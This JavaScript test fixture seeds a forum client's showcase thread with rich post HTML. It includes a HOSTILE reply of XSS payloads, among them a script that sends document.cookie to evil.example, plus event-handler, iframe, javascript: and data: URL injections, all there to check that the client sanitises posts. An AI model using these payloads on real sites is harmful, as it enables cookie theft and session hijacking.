'use strict';
// Post bodies as the forum writes them: HTML with its attachment pictures, smilies, quote boxes,
// font tags and tables, and one hostile post that a client must show as harmless text.

const SMILEY = (id, name) =>
  `<img src="static/image/smiley/default/${name}.gif" smilieid="${id}" border="0" alt="" />`;

/** The forum's lazy picture markup for one attachment path below data/attachment/forum/. */
function picture(attachment, aid) {
  const file = `data/attachment/forum/${attachment}`;
  return (
    `<ignore_js_op><img id="aimg_${aid}" aid="${aid}" src="static/image/common/none.gif" ` +
    `zoomfile="${file}" file="${file}" class="zoom" width="640" height="480" ` +
    `onclick="zoom(this, this.src, 0, 0, 0)" alt="IMG_${aid}.jpg" /></ignore_js_op>`
  );
}

/** A first post: its text as paragraphs, then its pictures. */
function firstPostHtml(text, images) {
  const paragraphs = text
    .split('。')
    .filter((s) => s.trim() !== '')
    .map((s) => `<p>${s}。</p>`)
    .join('\r\n');
  const pictures = images.map((img) => picture(img.attachment, img.aid)).join('<br />\r\n');
  return pictures ? `${paragraphs}\r\n${pictures}` : paragraphs;
}

/** Every third reply carries a smiley, every fifth quotes the one before. */
function replyHtml(text, r, quoted) {
  let html = text;
  if (r % 3 === 1) html += ` ${SMILEY(1, 'smile')}`;
  if (r % 5 === 4 && quoted) {
    html =
      `<div class="quote"><blockquote><font size="2"><font color="#999999">${quoted.author} 发表于 刚才</font></font>` +
      `<br />${quoted.text}</blockquote></div><br />${html}`;
  }
  return html;
}

const SHOWCASE_FIRST = [
  '<p><font size="4" color="#E53935"><strong>【赛后复盘】</strong></font>主队三比一逆转，<b>中场控制</b>是关键，',
  '<i>边路速度</i>也打出来了，<u>定位球</u>终于不再是短板 ',
  SMILEY(2, 'titter'),
  SMILEY(3, 'victory'),
  '</p>',
  '<div class="quote"><blockquote><font size="2"><font color="#999999">主教练 赛后发布会</font></font><br />',
  '“我们在下半场找回了自己的节奏。”</blockquote></div>',
  '<p><span style="color: #1E88E5; font-size: 16px">数据对比</span>&nbsp;&amp;&nbsp;关键球员：</p>',
  '<table cellspacing="0" class="t_table"><tr><th>项目</th><th>主队</th><th>客队</th></tr>',
  '<tr><td>控球率</td><td>58%</td><td>42%</td></tr>',
  '<tr><td>射门(射正)</td><td>17(8)</td><td>9(3)</td></tr>',
  '<tr><td>角球</td><td>7</td><td>2</td></tr></table>',
  '<ul><li>第 23 分钟：客队先进球</li><li>第 51 分钟：头球扳平</li><li>第 88 分钟：远射锁定胜局</li></ul>',
  '<p>全场集锦见 <a href="https://video.example/highlights/48999" target="_blank">这里</a>，',
  '另一场讨论在 <a href="forum.php?mod=viewthread&amp;tid=48212">这个帖子</a>。</p>',
].join('');

// What a careless or hostile writer might send; none of it may run or reach the page as markup.
const HOSTILE = [
  '<script>document.title = "hacked"; fetch("https://evil.example/?c=" + document.cookie)</script>',
  '<img src="static/image/common/none.gif" onload="document.title=\'hacked\'" onerror="document.title=\'hacked\'">',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<a href="javascript:document.title=\'hacked\'">点我领奖</a> ',
  '<a href="data:text/html,<script>alert(1)</script>">数据链接</a> ',
  '<p onmouseover="alert(1)" style="position:fixed;top:0;left:0;width:100%;height:100%">',
  '只是一段普通文字 &lt;b&gt;不是粗体&lt;/b&gt;</p><b><i>没闭合的标签',
].join('');

module.exports = { firstPostHtml, replyHtml, picture, SHOWCASE_FIRST, HOSTILE, SMILEY };

/** The id of the thread that shows every element a post may use, on top of the hot list. */
const SHOWCASE_TID = '48999';

/**
 * Seeds that thread into the first board: a first post with every element and three pictures,
 * 25 replies (three pages of 10) among which a hostile one, and three comments on the first.
 */
function seedShowcase(s, pictures) {
  const forum = s.forums[0];
  const author = s.members.get('1024');
  const images = pictures(SHOWCASE_TID, 3);
  const base = s.threads.values().next().value?.thread ?? {};
  const thread = {
    ...JSON.parse(JSON.stringify(base)),
    tid: SHOWCASE_TID,
    fid: forum.fid,
    forum_name: forum.name,
    author: author.username,
    authorid: author.uid,
    avatar: author.avatar,
    grouptitle: author.grouptitle,
    groupid: author.groupid,
    fanstitle: author.fanstitle,
    fanslev: author.fanslev,
    levbgcolor: author.levbgcolor,
    subject: '【赛后复盘】三比一逆转，这场胜利说明了什么',
    message: '主队三比一逆转，中场控制是关键。',
    dateline: '半小时前',
    digest: '1',
    displayorder: '0',
    views: '5120',
    heats: '998',
    attachment: '2',
    imglist: images,
    replies: '0',
    comments: '0',
  };
  s.threads.set(SHOWCASE_TID, { thread, posts: [], comments: {}, likes: new Map() });
  const pics = images.map((img) => picture(img.attachment, img.aid)).join('<br />');
  s.addPost(SHOWCASE_TID, author.uid, `${SHOWCASE_FIRST}${pics}`, true);
  const writers = ['2048', '3301', '5120', '1024'];
  for (let r = 1; r <= 25; r++) {
    const who = writers[r % writers.length];
    const text =
      r === 2
        ? HOSTILE
        : r === 5
          ? `<b>第 ${r} 楼</b>：<font color="#2DB84D">绿色的字</font>，还有 ${SMILEY(1, 'smile')}`
          : `第 ${r} 楼：${r % 2 ? '防守反击打得漂亮' : '换人调整很及时'} ${r % 4 === 0 ? SMILEY(3, 'victory') : ''}`;
    const post = s.addPost(SHOWCASE_TID, who, text.trim());
    post.dateline = `${r}&nbsp;分钟前`;
    if (r === 1) {
      post.likes = '42';
      s.addComment(post.pid, SHOWCASE_TID, '2048', '同意，中场确实是关键。');
      s.addComment(post.pid, SHOWCASE_TID, '1024', '谢谢支持！');
      s.addComment(post.pid, SHOWCASE_TID, '5120', '下一场继续看好。');
    }
  }
}

module.exports.seedShowcase = seedShowcase;
module.exports.SHOWCASE_TID = SHOWCASE_TID;
